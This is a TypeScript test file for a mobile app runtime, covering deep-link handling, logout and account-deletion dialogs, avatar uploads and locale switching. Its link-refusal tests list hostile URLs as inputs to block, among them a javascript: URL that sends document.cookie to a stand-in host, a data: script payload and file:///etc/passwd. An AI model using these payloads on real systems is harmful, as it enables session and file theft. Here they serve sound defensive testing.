// The runtime's services for screens: links, the page to return to, the sign-out and deletion dialogs, uploads
// and the language switch.
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { Auth } from '../../auth_client';
import type { UploadClient } from '../../client';
import { GetResponse } from '../../httpx';
import {
  DateTime,
  MemoryCrashReporter,
  memoryStore,
  PickedFile,
  Preferences,
  setCrashReporter,
  setDebugLogSink,
  setUrlLauncher,
} from '../../platform';
import { lookupAppLocalizations } from '../l10n';
import { AppRuntime, RefusedLinkError } from './app_runtime';
import type { ViewContext } from './app_runtime';
import { memoryRuntimePlatform } from './runtime_platform';

/**
 * Shared by the tests of this file and emptied before each one, so answers left over from one test
 * cannot confirm a dialog in the next.
 */
const dialog = { answers: [] as boolean[], titles: [] as string[] };

/** Answers its dialogs from `dialog.answers` and records their titles. */
class ScriptedRuntime extends AppRuntime {
  /**
   * Answers are used up in order, one for each question. A question without a prepared answer
   * counts as declined, so a dialog the test did not foresee cannot confirm anything.
   */
  protected override _confirmText(_confirm: string, _text: string, title: string): Promise<boolean> {
    dialog.titles.push(title);
    return Promise.resolve(dialog.answers.shift() ?? false);
  }
}

const l10n = lookupAppLocalizations('en');

/**
 * Builds a runtime whose services write to one `calls` list. Because sign-out, deletion, upload
 * and Wi-Fi clean-up share it, a test can check their order as well as whether they ran.
 */
function runtime() {
  const rt = new ScriptedRuntime(memoryRuntimePlatform());
  const calls: string[] = [];
  rt.preferences = new Preferences(memoryStore());
  rt.packageInfo = { packageName: 'plumo-app', version: '2.3.0', buildNumber: '120' };
  rt.auth = {
    logout: async () => void calls.push('logout'),
    delete: async () => void calls.push('delete'),
    update: async (avatar: string) => void calls.push(`avatar ${avatar}`),
  } as unknown as Auth;
  rt.uploadClient = {
    uploadFile: async (dir: string, bytes: Uint8Array, name: string) => {
      calls.push(`upload ${dir} ${name} ${bytes.length}`);
      return { url: `https://cdn.test/${dir}/${name}` };
    },
  } as unknown as UploadClient;
  // Replaced by a log entry: these tests care when the clean-up runs, while its own work is tested
  // with the Wi-Fi list mixin.
  vi.spyOn(rt, 'deleteAllWiFiInfo').mockImplementation(async () => void calls.push('wifi'));
  return { rt, calls };
}

const context = (mounted = true): ViewContext => ({ l10n, mounted });

beforeEach(() => {
  dialog.answers = [];
  dialog.titles = [];
});

describe('launchUrl', () => {
  let launched: string[];
  let restore: () => void;
  beforeEach(() => {
    launched = [];
    // Records the link in place of opening it and reports success. The returned function puts the
    // earlier launcher back after each test.
    restore = setUrlLauncher(async (url) => {
      launched.push(url);
      return true;
    });
  });
  afterEach(() => restore());

  // In the app's own links the host is part of the route: 'user' and '/inbox' in the first case
  // become '/user/inbox'. Both app schemes are accepted, and an https link is handed to the
  // platform unchanged.
  it.each([
    ['velmorazib://user/inbox', '/user/inbox'],
    ['velmora://chat', '/chat'],
    ['https://example.com/page', undefined],
  ])('%s opens %s on the router, else goes to the platform', async (url, pushed) => {
    const { rt } = runtime();
    const router = { push: vi.fn() };
    rt.launchUrl({ router }, url);
    await Promise.resolve();
    if (pushed === undefined) {
      expect(router.push).not.toHaveBeenCalled();
      expect(launched).toEqual([url]);
    } else {
      expect(router.push).toHaveBeenCalledWith(pushed);
      expect(launched).toEqual([]);
    }
  });

  // The scheme is recognised despite leading spaces, mixed case or a tab inside it, as a browser
  // would read it. Plain http is refused although https is launched, and the app's own scheme is
  // refused when only one slash follows. A relative path has no scheme, so its error carries
  // undefined.
  it.each([
    ['javascript:fetch("//evil.test?c="+document.cookie)', 'javascript:'],
    ['  JaVa\tScRiPt:alert(1)', 'javascript:'],
    ['data:text/html,<script>alert(1)</script>', 'data:'],
    ['file:///etc/passwd', 'file:'],
    ['http://example.com/login?token=secret-123', 'http:'],
    ['velmorazib:/x', 'velmorazib:'],
    ['tel:+8613800000000', 'tel:'],
    ['/relative/page', undefined],
  ])('drops %s and reports its scheme alone', async (url, scheme) => {
    const { rt } = runtime();
    const reporter = new MemoryCrashReporter();
    const restoreReporter = setCrashReporter(reporter);
    const restoreLog = setDebugLogSink(() => {});
    try {
      const router = { push: vi.fn() };
      rt.launchUrl({ router }, url);
      await Promise.resolve();
      expect(router.push).not.toHaveBeenCalled();
      expect(launched).toEqual([]);
      // The report may arrive after `launchUrl` has returned, so the test waits for it before
      // looking at the error.
      await vi.waitFor(() => expect(reporter.reports).toHaveLength(1));
      const error = reporter.reports[0]!.error;
      expect(error).toBeInstanceOf(RefusedLinkError);
      expect((error as RefusedLinkError).scheme).toBe(scheme);
      expect(JSON.stringify(reporter.reports)).not.toContain('secret-123');
    } finally {
      // Restored in `finally`, so a failed expectation does not leave this reporter or the silent
      // log in place for the next case.
      restoreReporter();
      restoreLog();
    }
  });

  // Unlike a link with an app scheme, one under the deep link base is not cut down to its path:
  // the router receives the full address.
  it('pushes a deep link of the link base whole', () => {
    const { rt } = runtime();
    const router = { push: vi.fn() };
    const url = `${rt.settings.deepLinkBaseUrls[0]}virtual-devices`;
    rt.launchUrl({ router }, url);
    expect(router.push).toHaveBeenCalledWith(url);
  });
});

describe('confirmAndLogout', () => {
  it.each([
    [false, false, []],
    [true, true, ['logout']],
  ])('confirmed %s: returns %s', async (answer, result, calls) => {
    const { rt, calls: made } = runtime();
    dialog.answers = [answer];
    expect(await rt.confirmAndLogout(context())).toBe(result);
    expect(made).toEqual(calls);
    expect(dialog.titles).toEqual([l10n.userProfile_logoutConfirm_title]);
  });
});

describe('confirmAndDeleteUser', () => {
  // Only the expiry date matters to the questions asked, so the rest of the membership is left
  // out.
  const membership = (expireAt: DateTime) => new GetResponse({ expireAt } as never, 'etag-1');
  const first = l10n.userProfile_deleteConfirm1_title;
  const second = l10n.userProfile_deleteConfirm2_title;

  // 86,400,000 ms is one day: the first membership ended yesterday and the second runs for 30 more
  // days. A membership that is not known is treated like a running one, so the user is asked
  // twice.
  it.each([
    ['an expired membership', membership(DateTime.now().addMs(-86_400_000)), [first]],
    ['a running membership', membership(DateTime.now().addMs(30 * 86_400_000)), [first, second]],
    ['an unknown membership', null, [first, second]],
  ])(
    'with %s asks the expected questions, then deletes the account and only then the Wi-Fi networks',
    async (_, value, titles) => {
      const { rt, calls } = runtime();
      rt.membership.value = value;
      // Two answers are ready in each case; with the expired membership the second is left unused,
      // which the recorded titles show.
      dialog.answers = [true, true];
      expect(await rt.confirmAndDeleteUser(context())).toBe(true);
      expect(dialog.titles).toEqual(titles);
      expect(calls).toEqual(['delete', 'wifi']);
    },
  );

  // The failure reaches the caller, and the empty list shows that the Wi-Fi clean-up was not
  // started. The networks go only once the account is gone.
  it('keeps the saved Wi-Fi networks when the account deletion fails', async () => {
    const { rt, calls } = runtime();
    vi.spyOn(rt.auth, 'delete').mockRejectedValue(new Error('503 try later'));
    dialog.answers = [true, true];
    await expect(rt.confirmAndDeleteUser(context())).rejects.toThrow('503 try later');
    expect(calls).toEqual([]);
  });

  // In the last case both questions would be confirmed, yet nothing is deleted because the screen
  // is no longer mounted.
  it.each([
    ['the first question is declined', [false], true],
    ['the second question is declined', [true, false], true],
    ['the screen went away', [true, true], false],
  ])('deletes nothing when %s', async (_, answers, mounted) => {
    const { rt, calls } = runtime();
    // A copy, because the dialog shifts answers off its array and would otherwise empty the one in
    // the table.
    dialog.answers = [...answers];
    expect(await rt.confirmAndDeleteUser(context(mounted))).toBe(false);
    expect(calls).toEqual([]);
  });
});

describe('uploads', () => {
  // From 'picked/3/me.png' only 'me.png' is kept. The avatar update gets the address the upload
  // returned, so the upload has to finish first.
  it("uploads under the kind with the path's last segment as the name, and sets the avatar to the result", async () => {
    const { rt, calls } = runtime();
    const file = new PickedFile('picked/3/me.png', new Blob([new Uint8Array([1, 2, 3])]));
    await rt.updateUserAvatar(file);
    expect(calls).toEqual(['upload userProfile me.png 3', 'avatar https://cdn.test/userProfile/me.png']);
  });
});

describe('small services', () => {
  it('keeps the page to return to, and words the full version', async () => {
    const { rt } = runtime();
    await rt.saveRedirectUrl('/user/inbox');
    expect(rt.getRedirectUrl()).toBe('/user/inbox');
    await rt.clearRedirectUrl();
    expect(rt.getRedirectUrl()).toBeUndefined();
    expect(rt.packageFullVersion).toBe('2.3.0 build 120');
  });

  it('switches the locale only after yielding', async () => {
    const { rt } = runtime();
    const switched = rt.setLocale('ja');
    // Read in the same turn as the call: the old locale must still be there, and the new one
    // appears once the promise has settled.
    expect(rt.locale.value).toBe('en');
    await switched;
    expect(rt.locale.value).toBe('ja');
  });
});
